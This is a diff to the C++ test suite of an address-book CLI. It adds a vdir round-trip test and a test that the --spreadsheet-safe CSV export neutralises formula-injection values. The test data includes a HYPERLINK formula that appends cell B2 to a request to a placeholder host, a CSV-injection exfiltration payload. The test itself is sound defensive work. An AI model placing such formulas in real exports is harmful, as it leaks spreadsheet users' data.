@@ -128,6 +128,7 @@ private slots:
     void signInAsTheSignInWindowDoes();
     void roundTripKeepsEveryField_data();
     void roundTripKeepsEveryField();
+    void spreadsheetSafeCsvDisarmsFormulas();
     void realReadersReadTheExport();
     void exportFileIsPrivateAndWhole();
     void importsWhatAddressBooksWrite_data();
@@ -266,6 +267,7 @@ void TestCli::roundTripKeepsEveryField_data()
     QTest::addColumn<QString>("format");
     QTest::newRow("vcard") << "vcard";
     QTest::newRow("csv") << "csv";
+    QTest::newRow("vdir") << "vdir";
 }
 
 void TestCli::roundTripKeepsEveryField()
@@ -275,8 +277,14 @@ void TestCli::roundTripKeepsEveryField()
     TestProgram from;
     fillFolder(from, rows);
     const QString file = from.filePath(QStringLiteral("cards.") + format);
-    CliResult result = RunCli(
-        from.folder(), QStringList{"export", "--format", format, "--output", file} + signIn(), password());
+    const auto exportTo = [&](const TestProgram& program, const QString& path) {
+        return RunCli(program.folder(),
+                      (format == "vdir" ? QStringList{"export", "--format", format, path}
+                                        : QStringList{"export", "--format", format, "--output", path}) +
+                          signIn(),
+                      password());
+    };
+    CliResult result = exportTo(from, file);
     QVERIFY2(result.code == 0, result.err);
 
     TestProgram to;
@@ -284,7 +292,72 @@ void TestCli::roundTripKeepsEveryField()
     result = RunCli(to.folder(), QStringList{"import", "--format", format, file} + signIn(), password());
     QVERIFY2(result.code == 0, result.err);
     QVERIFY2(result.out.contains(QByteArray("Added ") + QByteArray::number(rows.size())), result.out);
-    compareCards(StoredCards(to.folder()), rows, User);
+    QVERIFY2(!result.out.contains("Left out") && !result.out.contains("sex values"), result.out);
+    std::vector<Row> expected = rows;
+    std::vector<Card> stored = StoredCards(to.folder());
+    if (format == "vdir") { // a folder's cards come in the order of their file names
+        using Key = std::array<FieldText, CardField::IdentityCount>;
+        const auto keyOfRow = [](const Row& row) {
+            Key key;
+            for (int f = 0; f < CardField::IdentityCount; ++f)
+                key[f] = utf8(row[f]);
+            return key;
+        };
+        const auto keyOfCard = [](const Card& card) {
+            Key key;
+            std::copy_n(card.fields.begin(), CardField::IdentityCount, key.begin());
+            return key;
+        };
+        std::sort(expected.begin(), expected.end(),
+                  [&](const Row& a, const Row& b) { return keyOfRow(a) < keyOfRow(b); });
+        std::sort(stored.begin(), stored.end(),
+                  [&](const Card& a, const Card& b) { return keyOfCard(a) < keyOfCard(b); });
+    }
+    compareCards(stored, expected, User);
+
+    // The same cards have the same UIDs in an export of the imported copy, whoever added them.
+    if (format != "csv") {
+        const QString again = to.filePath(QStringLiteral("again.") + format);
+        result = exportTo(to, again);
+        QVERIFY2(result.code == 0, result.err);
+        if (format == "vdir") {
+            QCOMPARE(QDir(again).entryList(QDir::Files), QDir(file).entryList(QDir::Files));
+            QCOMPARE(QDir(file).entryList(QDir::Files).size(), qsizetype(rows.size()));
+        } else {
+            const auto uids = [](const QByteArray& text) {
+                QList<QByteArray> lines;
+                for (const QByteArray& line : text.split('\n'))
+                    if (line.startsWith("UID:"))
+                        lines << line;
+                return lines;
+            };
+            QCOMPARE(uids(ReadAll(again)), uids(ReadAll(file)));
+            QCOMPARE(uids(ReadAll(file)).size(), qsizetype(rows.size()));
+        }
+    }
+}
+
+// With --spreadsheet-safe, a value a spreadsheet would run as a formula is text; without, as it stands.
+void TestCli::spreadsheetSafeCsvDisarmsFormulas()
+{
+    TestProgram program;
+    fillFolder(program, {{Value(QStringLiteral("=HYPERLINK(\"http://x.example/?\"&B2,\"a\")")),
+                          Value(QStringLiteral("-1+2")), Value(QStringLiteral("@SUM(A1)")),
+                          Value(QStringLiteral("+1 555")), Value(QStringLiteral("\tx")),
+                          Value(QStringLiteral("007")), Value(QStringLiteral("ann"))}});
+    const QString file = program.filePath(QStringLiteral("cards.csv"));
+    CliResult result =
+        RunCli(program.folder(),
+               QStringList{"export", "--format", "csv", "--spreadsheet-safe", "--output", file} + signIn(),
+               password());
+    QVERIFY2(result.code == 0, result.err);
+    QCOMPARE(ReadAll(file),
+             QByteArray("name,age,address,phone,email,sex,who\r\n"
+                        "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"a\"\")\",'-1+2,'@SUM(A1),"
+                        "'+1 555,'\tx,007,ann\r\n"));
+    result = RunCli(program.folder(),
+                    QStringList{"export", "--format", "vcard", "--spreadsheet-safe"} + signIn(), password());
+    QCOMPARE(result.code, 2);
 }
 
 void TestCli::realReadersReadTheExport()
